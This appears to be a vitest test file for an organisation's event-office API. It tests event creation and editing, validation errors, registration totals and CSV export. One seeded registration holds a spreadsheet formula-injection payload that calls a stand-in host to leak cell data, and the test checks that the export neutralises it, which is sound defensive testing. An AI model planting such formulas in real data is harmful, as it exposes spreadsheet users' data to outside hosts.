import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { EventRow, LogEntry, RegistrationRow, RegistrationTotals } from '@zel/protocol/office';
import { createMember, registerForEvent } from '../src/seed';
import { dbValue, startServer, type TestServer } from './helpers';
import { addOfficeUser, signIn, type Console } from './office.helpers';

let server: TestServer;
let office: Console;

beforeEach(async () => {
  server = await startServer();
  await addOfficeUser(server.db, 'office@example.org');
  office = await signIn(server.app, '/', 'office@example.org');
});

afterEach(() => server.close());

const gala = {
  event_title: 'Spring gala',
  event_type: 'Social',
  start_time: '2027-03-20 19:00',
  venue: 'Town hall',
  registrations_closed: 'false',
};

describe('events', () => {
  it('creates and edits an event with stamps and log entries, listing the newest first', async () => {
    const before = String(await dbValue(server.db, 'SELECT last FROM stamp_clock'));
    const created = await office.post('events', { event: gala });
    expect(created.statusCode).toBe(200);
    const event = created.json<EventRow>();
    // A one-day event ends when it starts unless told otherwise.
    expect(event).toMatchObject({ ...gala, end_time: gala.start_time, event_status: 'true' });
    await office.post('events', { event: { event_title: 'Earlier', start_time: '2026-01-01' } });

    const edited = await office.post(`events/${event.id}`, {
      event: { registrations_closed: 'true', venue: ' Harbour hall ' },
    });
    expect(edited.json<EventRow>()).toMatchObject({
      registrations_closed: 'true',
      venue: 'Harbour hall',
    });
    const stamp = await dbValue(server.db, 'SELECT updated_at FROM events WHERE id = ?', event.id);
    expect(String(stamp) > before).toBe(true);

    const list = (await office.get('events')).json<EventRow[]>();
    expect(list.map((e) => e.event_title)).toEqual(['Spring gala', 'Earlier']);
    const [entry] = (await office.get('log?kind=event&action=edit')).json<LogEntry[]>();
    expect(entry?.before).toMatchObject({ venue: 'Town hall', registrations_closed: 'false' });
    expect(entry?.after).toMatchObject({ venue: 'Harbour hall', registrations_closed: 'true' });
  });

  it.each([
    [{ event_title: 'No date' }, 'event: start_time is required'],
    [
      { event_title: 'Bad date', start_time: 'next Friday' },
      'start_time: "next Friday" is not a date (yyyy-MM-dd, a time optional)',
    ],
    [{ ...gala, event_status: 'maybe' }, 'event_status: "maybe" is not true or false'],
  ])('refuses %j with the rule that failed', async (event, error) => {
    const res = await office.post('events', { event });
    expect([res.statusCode, res.json()]).toEqual([400, { error }]);
    expect(await dbValue(server.db, 'SELECT count(*) FROM events')).toBe(0);
  });

  it('lists the registrations with totals, leaves out cancellations, and exports them', async () => {
    const { id } = (await office.post('events', { event: gala })).json<EventRow>();
    const member = async (name: string) =>
      (await createMember(server.db, { email: `${name}@example.org`, first_name: name })).id;
    await registerForEvent(server.db, {
      event_id: id,
      member_id: await member('ada'),
      spouse_attending: 1,
      no_of_children_attending: 2,
      special_request: 'Vegetarian, "no nuts"',
    });
    await registerForEvent(server.db, {
      event_id: id,
      member_id: await member('bob'),
      no_of_guests_attending: 1,
      // A spreadsheet must show it, not run it.
      special_request: '=HYPERLINK("http://x.example/?"&A1)',
    });
    await registerForEvent(server.db, {
      event_id: id,
      member_id: await member('cy'),
      member_attending: 0,
    });

    const { rows, totals } = (await office.get(`events/${id}/registrations`)).json<{
      rows: RegistrationRow[];
      totals: RegistrationTotals;
    }>();
    expect(rows.map((r) => r.first_name)).toEqual(['ada', 'bob']);
    expect(totals).toEqual({
      registrations: 2,
      members: 2,
      spouses: 1,
      children: 2,
      guests: 1,
      attendees: 6,
    });
    const [listed] = (await office.get('events')).json<EventRow[]>();
    expect(listed).toMatchObject({ registrations: 2, attendees: 6 });

    const csv = await office.get(`events/${id}/registrations.csv`);
    expect(csv.headers['content-disposition']).toBe(
      `attachment; filename="event-${id}-registrations.csv"`,
    );
    expect(csv.body.replace(/^\uFEFF/, '').split('\r\n')).toEqual([
      'member_id,first_name,last_name,email,member,spouse,children,guests,special_request',
      `1,ada,,ada@example.org,1,1,2,0,"Vegetarian, ""no nuts"""`,
      `2,bob,,bob@example.org,1,0,0,1,"'=HYPERLINK(""http://x.example/?""&A1)"`,
      ',Total,2 registrations,,2,1,2,1,',
      '',
    ]);
    const missing = await office.get('events/999/registrations');
    expect([missing.statusCode, missing.json()]).toEqual([
      400,
      { error: 'event 999 does not exist' },
    ]);
  });
});
